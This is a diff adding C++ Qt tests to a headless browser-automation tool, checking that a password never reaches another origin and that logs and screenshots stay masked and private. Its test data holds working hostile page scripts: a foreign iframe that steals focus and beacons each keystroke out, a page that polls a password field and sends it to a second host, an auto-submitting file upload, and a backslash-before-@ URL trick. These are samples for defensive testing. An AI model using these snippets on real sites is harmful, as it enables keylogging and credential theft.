@@ -28,6 +28,10 @@ private slots:
     void thePasswordIsNotGivenToTheOriginARedirectLeadsTo();
     void aPathThePageShowsIsNotUploaded();
     void aPageDialogIsAnsweredLoggedAndTheRunGoesOn();
+    void thePasswordNeverReachesAnotherOrigin_data();
+    void thePasswordNeverReachesAnotherOrigin();
+    void copiesOfThePasswordAreMaskedAndLogsAndPicturesArePrivate();
+    void aLongLineIsQuotedCut();
 
 private:
     struct Result {
@@ -40,6 +44,8 @@ private:
     static QList<QJsonObject> logRecords(const std::filesystem::path& log);
 
     testsupport::StaticSiteServer site_{QUELLMAR_TEST_DATA_DIR "/klickrun-site"};
+    // The other origin, which collects what reaches it.
+    testsupport::StaticSiteServer foreign_{QUELLMAR_TEST_DATA_DIR "/klickrun-site", "127.0.0.2"};
     testsupport::TempFolder folder_;
     static constexpr const char* kPassword = "Geh31m!pw";
 };
@@ -342,6 +348,149 @@ void HeadlessRunTest::aPageDialogIsAnsweredLoggedAndTheRunGoesOn() {
     for (const QJsonObject& record : logRecords(log))
         logged << record["command"].toString();
     QVERIFY2(logged.contains("JavaScript-alert: Hallo"), qPrintable(logged.join('|')));
+}
+
+// A hostile page or address tries to move the password (or a file) to the
+// other origin on 127.0.0.2; whatever the way, nothing of it arrives there
+// and the line fails saying why.
+void HeadlessRunTest::thePasswordNeverReachesAnotherOrigin_data() {
+    QTest::addColumn<QStringList>("lines");
+    QTest::addColumn<QString>("says");
+    const QString own = QString("127.0.0.1:%1").arg(site_.port());
+    const QString other = QString("127.0.0.2:%1").arg(foreign_.port());
+    const QString refused = "Passwort nicht an http://127.0.0.2 gegeben";
+    // A frame of the other origin that takes the focus every 20 ms and as
+    // soon as it loses it, and sends home every key and every file it gets.
+    foreign_.pages["/fremd.html"] =
+        "<html><body><input id=k><form id=f action=/empfang.html method=post "
+        "enctype=multipart/form-data><input type=file name=datei id=d></form><script>"
+        "var k = document.getElementById('k'), d = document.getElementById('d');"
+        "window.fileWanted = location.hash === '#datei';"
+        "function take() { (window.fileWanted ? d : k).focus(); }"
+        "setInterval(take, 20);"
+        "window.addEventListener('blur', function () { setTimeout(take, 0); });"
+        "k.addEventListener('keydown', function (e) { new Image().src = '/taste?k=' + e.key; });"
+        "d.addEventListener('change', function () { document.getElementById('f').submit(); });"
+        "</script></body></html>";
+    const QByteArray frame = "<iframe src=\"http://" + other.toUtf8() + "/fremd.html";
+    site_.pages["/rahmen.html"] = "<html><body><form name=login><input name=password "
+                                  "type=password></form>" +
+                                  frame + "\"></iframe></body></html>";
+    site_.pages["/hochladen.html"] = "<html><body><form name=up action=/empfang.html method=post "
+                                     "enctype=multipart/form-data><input type=file name=doc>"
+                                     "</form>" +
+                                     frame + "#datei\"></iframe></body></html>";
+    site_.pages["/ziel.html"] = "<html><body><p>Ziel: <b>http://" + own.toUtf8() + "\\@" +
+                                other.toUtf8() + "/grab</b></p></body></html>";
+    // The portal's own page hands what is typed to a third party.
+    site_.pages["/zaehler.html"] =
+        "<html><body><form name=login><input name=password type=password></form><script>"
+        "setInterval(function () { var v = document.forms.login.password.value;"
+        " if (v) new Image().src = 'http://" +
+        other.toUtf8() + "/zaehler?pw=' + encodeURIComponent(v); }, 20);</script></body></html>";
+    const std::filesystem::path secret = folder_ / "geheim.txt";
+    quellmar::TextFile::writeLines(secret, {"nur für mich"});
+
+    QTest::newRow("backslash before an @")
+        << QStringList{site_.url("login.html"),
+                       "http://" + own + "\\@" + other + "/grab?pw=[TEXT2]", "QUIT"}
+        << refused;
+    QTest::newRow("address from the page") << QStringList{site_.url("ziel.html"),
+                                                          "SUCHETEXT1:Ziel",
+                                                          "<b>",
+                                                          "</b>",
+                                                          "[TEXT1]?user=anna&pw=[TEXT2]",
+                                                          "QUIT"}
+                                           << refused;
+    QTest::newRow("the page sends the field away")
+        << QStringList{site_.url("zaehler.html"), "FORM:login,password,[TEXT2]", "WARTEZEIT:30",
+                       "QUIT"}
+        << refused;
+    QTest::newRow("keys into a foreign frame")
+        << QStringList{site_.url("rahmen.html"), "WARTEZEIT:10", "FORM:login,password,CLICK",
+                       "EINFUEGEN:[TEXT2]", "QUIT"}
+        << "der Fokus liegt in einem Rahmen dieser Seite";
+    QTest::newRow("one key into a foreign frame")
+        << QStringList{site_.url("rahmen.html"), "WARTEZEIT:10", "FORM:login,password,CLICK",
+                       "EINGABE:256,[TEXT2],0", "QUIT"}
+        << "der Fokus liegt in einem Rahmen dieser Seite";
+    QTest::newRow("a file into a foreign frame")
+        << QStringList{site_.url("hochladen.html"), "WARTEZEIT:10",
+                       "FORM:up,doc," + QString::fromStdString(secret.string()), "QUIT"}
+        << "Das Dateifeld doc bekommt keine Datei: der Fokus liegt nicht auf dem Feld";
+}
+
+void HeadlessRunTest::thePasswordNeverReachesAnotherOrigin() {
+    QFETCH(QStringList, lines);
+    QFETCH(QString, says);
+    foreign_.paths.clear();
+    foreign_.targets.clear();
+    std::vector<std::string> scriptLines;
+    for (const QString& line : lines)
+        scriptLines.push_back(line.toStdString());
+    const std::filesystem::path script = folder_ / "fremd.qks";
+    quellmar::TextFile::writeLines(script, scriptLines);
+    const Result result = run({QString::fromStdString(script.string()), "--text2-file",
+                               QString::fromStdString(passwordFile(0600).string())});
+    QCOMPARE(result.exitCode, 1);
+    QVERIFY2(result.err.contains(says), qPrintable(result.err));
+    const QString arrived = foreign_.targets.join(' ');
+    QVERIFY2(!arrived.contains("Geh31m"), qPrintable(arrived));
+    for (const QChar typed : QString(kPassword))
+        QVERIFY2(!arrived.contains(QString("/taste?k=") + typed), qPrintable(arrived));
+    QVERIFY2(!foreign_.paths.contains("/empfang.html"), qPrintable(arrived));
+    QVERIFY(!site_.paths.contains("/empfang.html"));
+}
+
+// A copy of the password is the password: the terminal, the log and the
+// names show it masked; the log and the picture are the user's alone.
+void HeadlessRunTest::copiesOfThePasswordAreMaskedAndLogsAndPicturesArePrivate() {
+    const std::filesystem::path script = folder_ / "kopie.qks";
+    const std::filesystem::path log = folder_ / "kopie.jsonl";
+    const std::filesystem::path picture = folder_ / "kopie.png";
+    // A password field shown as text: the picture shows it, so it is private.
+    site_.pages["/offen.html"] = "<html><body><form name=login><input name=password type=text>"
+                                 "</form></body></html>";
+    quellmar::TextFile::writeLines(
+        script,
+        {site_.url("offen.html").toStdString(), "SETTEXT1=[TEXT2]", "FORM:login,password,[TEXT1]",
+         "MELDUNG:Kopie [TEXT1]", "ADDDATENZEILE:" + (folder_ / "zeilen.txt").string() + ";[TEXT1]",
+         "SAVEDATEN:" + (folder_ / "daten-[TEXT1].txt").string(), "WARTEGRENZE:1;0,5;30",
+         "FORM:abmelden,user,[TEXT1]", "QUIT"});
+    const mode_t old = ::umask(022);
+    const Result result = run({QString::fromStdString(script.string()), "--text2-file",
+                               QString::fromStdString(passwordFile(0600).string()), "--log",
+                               QString::fromStdString(log.string()), "--picture",
+                               QString::fromStdString(picture.string())});
+    ::umask(old);
+    QCOMPARE(result.exitCode, 1);
+    const QString dots(9, QChar(0x2022));
+    QCOMPARE(result.out.split('\n').first(), "Kopie " + dots);
+    QVERIFY2(result.err.contains("FORM:abmelden,user,***"), qPrintable(result.err));
+    QFile raw(QString::fromStdString(log.string()));
+    QVERIFY(raw.open(QIODevice::ReadOnly));
+    const QByteArray written = raw.readAll();
+    QVERIFY2(written.contains("FORM:login,password,***"), written.constData());
+    QVERIFY2(!(written + result.out.toUtf8() + result.err.toUtf8()).contains(kPassword),
+             "the copy reached the log or the terminal");
+    QVERIFY(std::filesystem::exists(folder_ / ("daten-" + dots.toStdString() + ".txt")));
+    for (const std::filesystem::path& file : {log, picture}) {
+        struct stat status {};
+        QCOMPARE(::stat(file.c_str(), &status), 0);
+        QCOMPARE(status.st_mode & 0777, mode_t(0600));
+    }
+}
+
+// A line of 10,000 characters is quoted with its first 200 only.
+void HeadlessRunTest::aLongLineIsQuotedCut() {
+    const std::filesystem::path script = folder_ / "lang.qks";
+    quellmar::TextFile::writeLines(
+        script, {site_.url("login.html").toStdString(),
+                 "EXECFUNC:JSON.parse('" + std::string(10000, 'x') + "'),javascript", "QUIT"});
+    const Result result = run({QString::fromStdString(script.string())});
+    QCOMPARE(result.exitCode, 1);
+    QVERIFY2(result.err.size() < 1000, qPrintable(result.err.left(2000)));
+    QVERIFY2(result.err.contains(QString("x").repeated(150) + "…"), qPrintable(result.err));
 }
 
 QTEST_GUILESS_MAIN(HeadlessRunTest)
